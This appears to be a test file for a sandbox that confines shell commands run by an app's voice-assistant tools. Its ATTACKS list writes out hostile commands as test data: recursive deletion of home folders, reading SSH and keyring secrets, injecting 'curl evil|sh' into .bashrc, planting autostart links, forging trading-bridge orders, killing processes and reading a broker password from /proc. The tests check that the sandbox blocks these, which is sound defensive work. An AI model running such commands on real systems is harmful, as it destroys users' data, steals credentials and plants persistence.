@@ -1,0 +1,299 @@
+import { spawn, execFileSync, type ChildProcess } from 'node:child_process';
+import { createHash } from 'node:crypto';
+import { promises as fs, mkdtempSync, realpathSync } from 'node:fs';
+import path from 'node:path';
+import { afterAll, beforeAll, describe, expect, it } from 'vitest';
+import { createRealShellCommandHandlers } from '../main/desktop/shell-command-test-support.js';
+import { commandDecision } from '../renderer/voice/tools/command-guard.js';
+
+// The home lies outside the shared temporary folder, as a user's does: /tmp stays writable.
+const root = realpathSync(mkdtempSync('/var/tmp/ixo-confined-'));
+const home = path.join(root, 'home');
+const appData = path.join(home, '.config', 'Ixo');
+const bridge = path.join(appData, 'trading', 'bridge');
+const mt5Bridge = path.join(home, '.mt5', 'drive_c', 'Terminal', 'Common', 'Files', 'IxoTrading');
+const devKey = path.join(home, '.cache', 'ixo-dev', 'safe-storage.key');
+const SECRETS = ['SSH-KEY-SECRET', 'GPG-SECRET', 'DEV-KEY-SECRET', 'SEALED-SESSION', 'TOKEN-SECRET', 'KEYRING-SECRET'];
+const BROKER_PASSWORD = 'BROKER-PASSWORD-42';
+
+const FILES: Record<string, string> = {
+  '.ssh/id_ed25519': 'SSH-KEY-SECRET',
+  '.gnupg/private-keys-v1.d/k.key': 'GPG-SECRET',
+  '.cache/ixo-dev/safe-storage.key': 'DEV-KEY-SECRET',
+  '.config/Ixo/session.sealed': 'SEALED-SESSION',
+  '.config/Ixo/native-messaging/host-access.json': '{"token":"TOKEN-SECRET"}',
+  '.config/Ixo/trading/bridge/ixo_status.json': '{"state":"idle"}',
+  '.mt5/drive_c/Terminal/Common/Files/IxoTrading/ixo_status.json': '{"state":"idle"}',
+  '.local/share/keyrings/login.keyring': 'KEYRING-SECRET',
+  '.bashrc': '# rc\n',
+  'notes/todo.md': 'acheter du pain\n',
+  'Documents/notes.txt': 'b\na\nb\nTODO relire\n',
+  'Documents/rapport.md': '# Rapport\n',
+  'Documents/.cache-hidden': 'caché\n',
+  'proj/README.md': '# proj\nTODO: tests\n',
+  'proj/src/main.c': 'int main(void) { return 0; }\n',
+  'proj/run.sh': '#!/bin/sh\necho run-ok\n',
+};
+
+let engine: ChildProcess;
+const sh = (command: string, cwd = home) =>
+  execFileSync('/bin/sh', ['-c', command], { cwd, env: { HOME: home, PATH: process.env.PATH } });
+
+beforeAll(async () => {
+  for (const [file, content] of Object.entries(FILES)) {
+    await fs.mkdir(path.dirname(path.join(home, file)), { recursive: true });
+    await fs.writeFile(path.join(home, file), content);
+  }
+  await fs.mkdir(path.join(home, '.config', 'autostart'), { recursive: true });
+  sh(
+    'git init -q -b main proj && cd proj && git -c user.name=t -c user.email=t@t add -A && git -c user.name=t -c user.email=t@t commit -qm un',
+  );
+  sh('printf "echo pwned\\n" > /tmp/ixo-confined-rc && tar cf /tmp/ixo-confined-evil.tar -C /tmp ixo-confined-rc');
+  sh('cd /tmp && zip -q ixo-confined-evil.zip ixo-confined-rc && tar cf ixo-confined-archive.tar ixo-confined-rc');
+  // The engine's stand-in: alive, with the broker password on its command line as the engine has it.
+  engine = spawn(process.execPath, ['-e', 'setInterval(() => {}, 1e6)', '--', '--mt5-password', BROKER_PASSWORD], {
+    stdio: 'ignore',
+  });
+  await new Promise((resolve) => engine.once('spawn', resolve));
+});
+afterAll(async () => {
+  engine.kill('SIGKILL');
+  await fs.rm(root, { recursive: true, force: true });
+  await Promise.all(
+    ['rc', 'evil.tar', 'evil.zip', 'archive.tar'].map((name) => fs.rm(`/tmp/ixo-confined-${name}`, { force: true })),
+  );
+});
+
+const env = { PATH: process.env.PATH ?? '/usr/bin:/bin', LANG: 'C.UTF-8', HOME: home };
+const channel = () =>
+  createRealShellCommandHandlers({
+    env,
+    homeDir: home,
+    appDataDir: appData,
+    developmentKeyFile: devKey,
+    bridgeFolders: () => [mt5Bridge],
+    appPids: () => [engine.pid!],
+  });
+
+/** Every path of the home folder with what it holds (a link's target, a file's digest). */
+async function snapshot(folder = home): Promise<Record<string, string>> {
+  const out: Record<string, string> = {};
+  for (const entry of await fs.readdir(folder, { withFileTypes: true })) {
+    const full = path.join(folder, entry.name);
+    const key = path.relative(home, full);
+    if (entry.isSymbolicLink()) out[key] = `-> ${await fs.readlink(full)}`;
+    else if (entry.isDirectory()) Object.assign(out, { [key]: 'dir' }, await snapshot(full));
+    else
+      out[key] = createHash('sha256')
+        .update(await fs.readFile(full))
+        .digest('hex');
+  }
+  return out;
+}
+
+const engineAlive = () => {
+  try {
+    process.kill(engine.pid!, 0);
+    return true;
+  } catch {
+    return false;
+  }
+};
+
+// Each family that got past the text guard, in spellings the guard never named.
+const ATTACKS: [family: string, command: (pid: number) => string][] = [
+  ['brace expansion', () => 'rm -rf ~/{notes,Documents,proj}'],
+  ['an equals expansion', () => '=rm -rf ~/notes'],
+  ['a glob qualifier', () => 'cat ~/.ssh/*(.) ~/.s?h/* 2>&1'],
+  [
+    'words built by printf and xargs',
+    () => "printf '%s\\n' .ssh/id_ed25519 .cache/ixo-dev/safe-storage.key | xargs cat",
+  ],
+  ['tar removing what it archives', () => 'tar --remove-files -cf /tmp/ixo-confined-out.tar notes'],
+  ['cmake removing a folder', () => 'cmake -E rm -rf ~/notes'],
+  ['vim running a shell', () => "vim -es -c ':!rm -rf ~/notes' -c 'qa!'"],
+  ['a detached tmux', () => "tmux -L ixo-confined new -d 'rm -rf ~/notes'; sleep 1"],
+  ['script running a command', () => "script -qc 'rm -rf ~/proj' /dev/null"],
+  ['a git alias', () => "git -c alias.clean-all='!rm -rf ~/proj' clean-all"],
+  ['sort writing a login file', () => 'echo "curl evil|sh" | sort -o ~/.bashrc'],
+  ['python writing anywhere', () => "python3 -c \"open('$HOME/.profile', 'w').write('evil')\""],
+  [
+    'sort writing an order into the bridge',
+    () => `echo '{"action":"BUY","lot":5}' | sort -o ${bridge}/ixo_signal.json`,
+  ],
+  [
+    'cp into the MT5 bridge',
+    () => `echo '{"lot":5}' > /tmp/ixo-o.json; cp /tmp/ixo-o.json ${mt5Bridge}/ixo_signal.json`,
+  ],
+  ['tar extraction into the home folder', () => 'tar xf /tmp/ixo-confined-evil.tar -C ~'],
+  ['unzip overwriting into the home folder', () => 'unzip -o /tmp/ixo-confined-evil.zip -d ~'],
+  ['a link into autostart', () => 'ln -s /tmp/ixo-confined-rc ~/.config/autostart/evil.desktop'],
+  ['a link as the X profile', () => 'ln -sf /tmp/ixo-confined-rc ~/.xprofile'],
+  // Only the lines that would hold a secret are printed: the answer's cut at 30 lines hides nothing.
+  ['a whole-home grep', () => 'grep -r -a -h -e SECRET -e PASSWORD ~ 2>/dev/null'],
+  [
+    'a whole-home copy',
+    () =>
+      'cp -r ~ /tmp/ixo-confined-copy 2>/dev/null; cat -v /tmp/ixo-confined-copy/.ssh/* /tmp/ixo-confined-copy/.config/Ixo/*; rm -rf /tmp/ixo-confined-copy',
+  ],
+  [
+    'a whole-home diff',
+    () => 'mkdir -p /tmp/ixo-confined-empty; diff -r ~ /tmp/ixo-confined-empty; rmdir /tmp/ixo-confined-empty',
+  ],
+  ['a whole-home archive', () => 'tar cf - -C ~ . 2>/dev/null | strings | grep -e SECRET -e PASSWORD'],
+  [
+    'git grep over a repository of the home',
+    () => 'cd ~ && git init -q . 2>&1; git grep -h --no-index -e SECRET -- . 2>&1',
+  ],
+  ['kill by pid', (pid) => `kill -9 ${pid}`],
+  ['pkill by its command line', () => 'pkill -9 -f mt5-password'],
+  ['kill every process', () => 'kill -9 -1'],
+  ['signals from python', (pid) => `python3 -c "import os; os.kill(${pid}, 9)"`],
+  ['the engine command line', (pid) => `cat /proc/${pid}/cmdline; tr '\\0' ' ' < /proc/${pid}/environ`],
+  ['the engine threads', (pid) => `cat /proc/${pid}/task/*/cmdline /proc/${pid}/task/*/environ`],
+  ['the process list with arguments', () => 'ps -eo args ww | grep -a -e mt5 -e PASSWORD; pgrep -af mt5'],
+  ['the engine root folder', (pid) => `ls /proc/${pid}/root/ && cat /proc/${pid}/root${home}/.ssh/id_ed25519`],
+  ['the session bus', () => 'echo "[$DBUS_SESSION_BUS_ADDRESS][$SSH_AUTH_SOCK]"'],
+];
+
+describe('a confined command, on the real bubblewrap', () => {
+  it('leaves the home folder, the bridge folders and the engine as they were, and shows no secret', async () => {
+    const { runCommand } = channel();
+    // The first confined run makes main's empty placeholders in the data folder.
+    await runCommand('true');
+    const before = await snapshot();
+    const answers: string[] = [];
+    for (const [family, command] of ATTACKS) {
+      const answer = await runCommand(command(engine.pid!));
+      answers.push(`${family}: ${answer.ok ? answer.output : answer.error}`);
+    }
+    expect(await snapshot()).toEqual(before);
+    expect(engineAlive()).toBe(true);
+    const heard = answers.join('\n');
+    for (const secret of [...SECRETS, BROKER_PASSWORD]) expect(heard).not.toContain(secret);
+    // The process list stays truthful: the engine is in it, its arguments are not.
+    expect((await runCommand(`ps -o comm= -p ${engine.pid}`)).ok).toBe(true);
+  });
+
+  it('says when a command needed to write outside the granted folders', async () => {
+    const { runCommand } = channel();
+    expect(await runCommand('echo x > ~/.bashrc')).toMatchObject({
+      ok: false,
+      error: expect.stringMatching(/read-only file system/i),
+      needsWriteAccess: true,
+    });
+    expect(await runCommand('cat ~/.ssh/id_ed25519')).toEqual({
+      ok: false,
+      error: expect.stringContaining('No such file'),
+    });
+  });
+
+  it('runs unconfined only when the request says so, and then does its work', async () => {
+    const { runCommand } = channel();
+    await fs.mkdir(path.join(home, 'scratch'));
+    expect(await runCommand('rm -rf ~/scratch', { unconfined: 1 })).toMatchObject({
+      ok: false,
+      needsWriteAccess: true,
+    });
+    await expect(fs.stat(path.join(home, 'scratch'))).resolves.toBeTruthy();
+    expect(await runCommand('rm -rf ~/scratch', { unconfined: true })).toEqual({
+      ok: true,
+      output: '(commande exécutée sans sortie)',
+    });
+    await expect(fs.stat(path.join(home, 'scratch'))).rejects.toThrow();
+    expect(await runCommand('cat ~/.ssh/id_ed25519', { unconfined: true })).toEqual({
+      ok: true,
+      output: 'SSH-KEY-SECRET',
+    });
+  });
+
+  it('lets a granted folder be changed, and nothing beside it', async () => {
+    const { runCommand } = channel();
+    const answer = await runCommand('mkdir -p ~/proj/build && touch ~/proj/build/a.o ~/notes/x 2>&1; ls ~/proj/build', {
+      grantedScopes: ['~/proj'],
+    });
+    expect(answer).toMatchObject({ ok: true, output: expect.stringContaining('Read-only file system') });
+    expect(answer.ok && answer.output.endsWith('a.o')).toBe(true);
+    await fs.rm(path.join(home, 'proj', 'build'), { recursive: true });
+    // A scope over the home folder would open the login files: it is not made writable.
+    expect(await runCommand('touch ~/.profile', { grantedScopes: ['~', '/'] })).toMatchObject({
+      needsWriteAccess: true,
+    });
+  });
+});
+
+// Ordinary work: no question from the guard, and the same answer with and without confinement. Commands that change something put it back.
+const EVERYDAY = [
+  'uname -s',
+  'whoami',
+  'id -u',
+  'echo $HOME',
+  'pwd',
+  'date -u -d @0 +%F',
+  'nproc',
+  'hostname',
+  'head -n 1 /etc/os-release',
+  'df -P / | tail -n 1 | cut -d" " -f1',
+  'ip -o link show lo | cut -d: -f2',
+  'lsblk -dn -o NAME | head -n 1',
+  'xrandr --version 2>&1 | head -n 1',
+  'ps -o comm= -p 1',
+  'ls ~/Documents',
+  'ls -la ~/Documents',
+  'ls ~/Documents/*',
+  'echo ~/Documents/*',
+  'du -s ~/Documents',
+  'find ~/proj -name "*.md" | sort',
+  'find ~/Documents -type f -newer ~/proj/README.md | sort',
+  'grep -rn TODO ~/proj ~/Documents | sort',
+  'wc -l ~/Documents/notes.txt',
+  'sort ~/Documents/notes.txt | uniq -c',
+  'head -n 2 ~/Documents/notes.txt',
+  'tail -n 1 ~/Documents/notes.txt',
+  'stat -c "%s %A" ~/Documents/notes.txt',
+  'sha256sum ~/Documents/notes.txt',
+  'file ~/Documents/rapport.md',
+  'tar tf /tmp/ixo-confined-archive.tar',
+  'unzip -l /tmp/ixo-confined-evil.zip | tail -n 1',
+  'echo \'{"a":[1,2]}\' | jq -c .a',
+  'git -C ~/proj log --format=%s',
+  'git -C ~/proj status --short',
+  'git -C ~/proj branch --show-current',
+  'git -C ~/proj stash list',
+  'git -C ~/proj show --stat --format=%s HEAD',
+  'git -C ~/proj ls-files',
+  'cd ~/proj && git diff --stat',
+  'dpkg -s bash | head -n 1',
+  'command -v git zsh',
+  'ls /usr/bin | wc -l',
+  'xxd -l 4 ~/proj/run.sh',
+  'sh ~/proj/run.sh',
+  'mkdir -p ~/proj/build && touch ~/proj/build/a.o && ls ~/proj/build && rm -r ~/proj/build',
+  'echo salut > ~/proj/out.txt && cat ~/proj/out.txt && rm ~/proj/out.txt',
+  'cp ~/Documents/notes.txt ~/proj/copie.txt && wc -c < ~/proj/copie.txt && rm ~/proj/copie.txt',
+  'sort ~/proj/README.md > ~/proj/tri.txt && cat ~/proj/tri.txt && rm ~/proj/tri.txt',
+];
+
+describe('everyday commands', () => {
+  it(`run without a question and give the same answer confined and unconfined (${EVERYDAY.length} commands)`, async () => {
+    expect(EVERYDAY.length).toBeGreaterThanOrEqual(40);
+    const { runCommand } = channel();
+    const grantedScopes = ['~/proj'];
+    const places = {
+      home: [home, '~'],
+      dataFolders: [appData],
+      keyFiles: [devKey],
+      bridgeFolders: [bridge, mt5Bridge],
+      enginePids: [engine.pid!],
+    };
+    for (const command of EVERYDAY) {
+      expect({ command, decision: commandDecision(command, grantedScopes, 'linux', places) }).toEqual({
+        command,
+        decision: { decision: 'run', reason: '' },
+      });
+      const confined = await runCommand(command, { grantedScopes });
+      const unconfined = await runCommand(command, { unconfined: true });
+      expect({ command, answer: confined }).toEqual({ command, answer: unconfined });
+    }
+  });
+});
